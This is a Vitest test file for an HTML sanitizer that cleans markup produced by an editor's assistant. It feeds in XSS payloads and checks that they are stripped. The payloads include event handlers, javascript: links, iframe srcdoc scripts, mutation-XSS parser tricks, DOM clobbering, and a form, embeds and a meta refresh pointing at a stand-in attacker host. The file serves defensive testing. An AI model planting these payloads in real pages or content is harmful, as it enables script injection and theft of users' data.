import { afterEach, describe, expect, it, vi } from "vitest";
import { generateExerciseHtmlContent } from "../../../../../app/editor/assistant/exerciseFrames";
import { cleanAssistantMarkup } from "../../../../../app/editor/assistant/markup/assistantMarkup";
import { HOSTILE_MARKUP } from "../../../../fixtures/hostileMarkup";
import { recordExecutions, scriptLeftovers } from "../../../helpers/executions";

afterEach(() => {
  vi.restoreAllMocks();
  document.body.replaceChildren();
});

describe("cleanAssistantMarkup", () => {
  it.each([
    ["a handler", '<p>a<img src="x.png" onerror="alert(1)">b</p>', '<p>a<img src="x.png">b</p>'],
    ["a script address", '<a href="javascript:alert(1)" title="t">x</a>', '<a title="t">x</a>'],
    ["a script with its content", "<p>a</p><script>if (a<b) alert(1)</script><p>b</p>", "<p>a</p><p>b</p>"],
    ["a handler behind a quoted >", '<a title="x>y" onclick="alert(1)">z</a>', '<a title="x&gt;y">z</a>'],
    // A stray end tag is ignored by the parser, and it closes the frames that are kept.
    ["a frame's own document", '<iframe srcdoc="<script>alert(1)</script>"></iframe>', "</iframe>"],
    // The browser shows the same text, never a tag.
    [
      "a tag that would come together once a script is gone",
      "x<<script></script>img src=x onerror=1>",
      "x&lt;img src=x onerror=1>",
    ],
    ["a tag behind an abruptly closed comment", "<!--><img src=x onerror=alert(1)>-->", '<img src="x">-->'],
    [
      "a value that would end a style element elsewhere",
      '<a title="</style><img src=x onerror=alert(1)>">',
      '<a title="&lt;/style&gt;&lt;img src=x onerror=alert(1)&gt;">',
    ],
    ["what an end tag carries", '</p title="</style><img src=x onerror=alert(1)>">', "</p>"],
    ["a tag that never ends", 'a<img src="x" onerror="alert(1)', "a"],
    // A "/" stands for the space before an attribute, and quotes or "=" may end a tag's name.
    ["a frame document after a slash", '<iframe/srcdoc="<script>alert(1)</script>">', ""],
    ["a name that is no plain name", '<img"onerror=alert(1)>x', "x"],
    // What takes the page: a tap on a button submits its form and replaces the editor.
    [
      "a form, its fields and its button, keeping their words",
      '<form action="https://evil.example/steal"><input name="q"><button>Send</button><select><option>a</option></select><textarea>t</textarea></form>',
      "Sendat",
    ],
    ["an outside frame", '<p>a<iframe src="https://evil.example/"></iframe>b</p>', "<p>a</iframe>b</p>"],
    [
      "a frame that looks like an exercise",
      '<iframe class="nb-exercise" src="https://evil.example/s/exo/qcm">',
      "",
    ],
    ["a style with its rules", "<p>a</p><style>body{display:none}</style><p>b</p>", "<p>a</p><p>b</p>"],
    [
      "embedded objects and page-level tags",
      '<embed src="https://evil.example/x"><object data="https://evil.example/x">o</object><link rel="stylesheet" href="https://evil.example/s.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">x',
      "ox",
    ],
    ["a name that shadows the document's body", '<img name="body" src="a.png">', '<img src="a.png">'],
  ])("removes %s", (_name, markup, expected) => {
    expect(cleanAssistantMarkup(markup)).toBe(expected);
  });

  it("keeps safe markup exactly as received, escaped text and exercise frames included", () => {
    for (const markup of [
      "<p>Some <b>bold</b> &lt;script&gt; text</p><br>",
      '<span class="recognized-latex">x&lt;2</span>',
      generateExerciseHtmlContent("qcm", "eyJ4IjoxfQ==", "https://orvel.test/"),
      "<P CLASS=x>unquoted</P>",
    ]) {
      expect(cleanAssistantMarkup(markup)).toBe(markup);
    }
  });

  it("runs nothing and leaves no handler, script or script address live for any of the hostile corpus", async () => {
    const executions = recordExecutions();
    // The worst a handle could do with it: parse it straight into the live page.
    const hosts = HOSTILE_MARKUP.map((vector) => {
      const host = document.createElement("div");
      document.body.append(host);
      host.innerHTML = cleanAssistantMarkup(vector);
      return host;
    });
    await new Promise((resolve) => setTimeout(resolve, 300));
    const leftovers: string[] = [];
    hosts.forEach((host, index) => {
      const problems = scriptLeftovers(host);
      if (problems.length > 0) leftovers.push(`${HOSTILE_MARKUP[index]} → ${problems.join(", ")}`);
    });
    expect(leftovers).toEqual([]);
    expect(executions).toEqual([]);
  });
});
